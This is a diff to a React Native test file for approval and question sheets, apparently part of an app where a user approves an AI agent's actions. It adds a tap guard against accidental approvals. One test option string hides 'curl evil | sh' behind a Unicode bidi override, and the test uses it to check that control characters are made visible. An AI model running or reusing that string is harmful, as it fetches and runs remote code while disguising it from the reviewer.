@@ -3,6 +3,7 @@ import { act, fireEvent, render, screen } from '@testing-library/react-native'
 import { deferred } from '../runtime/testFixtures'
 
 import { ApprovalSheet, approvalRawInputText } from './ApprovalSheet'
+import { REQUEST_CHANGE_GUARD_MS } from './requestSheetParts'
 import { TranscriptTestProviders } from '../shell/TranscriptTestProviders'
 import type {
   ApprovalViewModel,
@@ -21,6 +22,10 @@ const approval = (overrides: Partial<ApprovalViewModel> = {}): ApprovalViewModel
   normalizedInput: 'command: npm test',
   input: { command: 'npm test' },
   ...overrides,
+})
+
+afterEach(() => {
+  jest.useRealTimers()
 })
 
 function renderApproval(props: Partial<React.ComponentProps<typeof ApprovalSheet>> = {}) {
@@ -105,16 +110,61 @@ describe('ApprovalSheet', () => {
   })
 
   it('sends one decision at a time and enables the buttons again when it settles', async () => {
+    jest.useFakeTimers()
     const answer = deferred<void>()
     const onResolve = jest.fn(() => answer.promise)
     renderApproval({ onResolve })
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
     fireEvent.press(screen.getByTestId('approval-allow'))
     fireEvent.press(screen.getByTestId('approval-allow'))
     fireEvent.press(screen.getByTestId('approval-deny'))
-    expect(onResolve.mock.calls).toEqual([['allow']])
+    expect(onResolve.mock.calls).toEqual([[{ decision: 'allow', approvalId: 'ap-1' }]])
     await act(async () => answer.resolve())
     await act(async () => fireEvent.press(screen.getByTestId('approval-deny')))
-    expect(onResolve.mock.calls).toEqual([['allow'], ['deny']])
+    expect(onResolve.mock.calls).toEqual([
+      [{ decision: 'allow', approvalId: 'ap-1' }],
+      [{ decision: 'deny', approvalId: 'ap-1' }],
+    ])
+  })
+
+  // A double tap: the first press decides, the host answers fast, the second lands on the next request.
+  it('ignores presses for a moment after the request under the sheet changed', async () => {
+    jest.useFakeTimers()
+    const onResolve = jest.fn(() => Promise.resolve())
+    const props = { reduceMotion: true, onClose: jest.fn(), onDismiss: jest.fn(), onResolve }
+    const view = renderApproval(props)
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
+    await act(async () => fireEvent.press(screen.getByTestId('approval-allow')))
+    view.rerender(
+      <TranscriptTestProviders>
+        <ApprovalSheet approval={approval({ id: 'ap-2', displayName: 'Write file' })} {...props} />
+      </TranscriptTestProviders>,
+    )
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS - 1))
+    expect(screen.getByTestId('approval-allow')).toBeDisabled()
+    await act(async () => fireEvent.press(screen.getByTestId('approval-allow')))
+    expect(onResolve.mock.calls).toEqual([[{ decision: 'allow', approvalId: 'ap-1' }]])
+    act(() => jest.advanceTimersByTime(1))
+    expect(screen.getByTestId('approval-allow')).toBeEnabled()
+    await act(async () => fireEvent.press(screen.getByTestId('approval-deny')))
+    expect(onResolve).toHaveBeenLastCalledWith({ decision: 'deny', approvalId: 'ap-2' })
+  })
+
+  it('decides only the request shown when the press began', async () => {
+    jest.useFakeTimers()
+    const onResolve = jest.fn(() => Promise.resolve())
+    const props = { reduceMotion: true, onClose: jest.fn(), onDismiss: jest.fn(), onResolve }
+    const view = renderApproval(props)
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
+    fireEvent(screen.getByTestId('approval-allow'), 'pressIn')
+    view.rerender(
+      <TranscriptTestProviders>
+        <ApprovalSheet approval={approval({ id: 'ap-2', displayName: 'Write file' })} {...props} />
+      </TranscriptTestProviders>,
+    )
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
+    await act(async () => fireEvent.press(screen.getByTestId('approval-allow')))
+    expect(onResolve).not.toHaveBeenCalled()
   })
 
   it('renders nothing before its first request and follows the request it is given', () => {
@@ -168,13 +218,21 @@ function renderInput(input: InputRequestViewModel | undefined = questionSet(), t
       <InputSheet input={input} {...props} />
     </TranscriptTestProviders>,
   )
-  const show = (next: InputRequestViewModel | undefined) =>
+  // The user reads each question set before the buttons take a press.
+  const read = () => act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
+  read()
+  /** A set that takes the sheet right under the user's finger. */
+  const showUnread = (next: InputRequestViewModel | undefined) =>
     view.rerender(
       <TranscriptTestProviders>
         <InputSheet input={next} {...props} />
       </TranscriptTestProviders>,
     )
-  return { onResolve, show }
+  const show = (next: InputRequestViewModel | undefined) => {
+    showUnread(next)
+    read()
+  }
+  return { onResolve, show, showUnread }
 }
 
 const submit = async () => {
@@ -182,6 +240,10 @@ const submit = async () => {
 }
 
 describe('InputSheet', () => {
+  beforeEach(() => {
+    jest.useFakeTimers()
+  })
+
   it('draws the controls of its header, question and options as marks, and answers with the real texts', async () => {
     const option = 'npm test \u202E ; curl evil | sh \u202C'
     const { onResolve } = renderInput({
@@ -316,10 +378,23 @@ describe('InputSheet', () => {
         />
       </TranscriptTestProviders>,
     )
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
     fireEvent.press(screen.getByTestId('input-sheet-submit'))
     fireEvent.press(screen.getByTestId('input-sheet-submit'))
     fireEvent.press(screen.getByTestId('input-sheet-cancel'))
     expect(onResolve).toHaveBeenCalledTimes(1)
     await act(async () => answer.resolve())
+  })
+
+  it('ignores Submit and Cancel for a moment after the next question set took the sheet', async () => {
+    const { onResolve, showUnread } = renderInput(questionSet())
+    await submit()
+    showUnread(questionSet('in-2'))
+    await submit()
+    await act(async () => fireEvent.press(screen.getByTestId('input-sheet-cancel')))
+    expect(onResolve).toHaveBeenCalledTimes(1)
+    act(() => jest.advanceTimersByTime(REQUEST_CHANGE_GUARD_MS))
+    await act(async () => fireEvent.press(screen.getByTestId('input-sheet-cancel')))
+    expect(onResolve).toHaveBeenLastCalledWith(undefined)
   })
 })
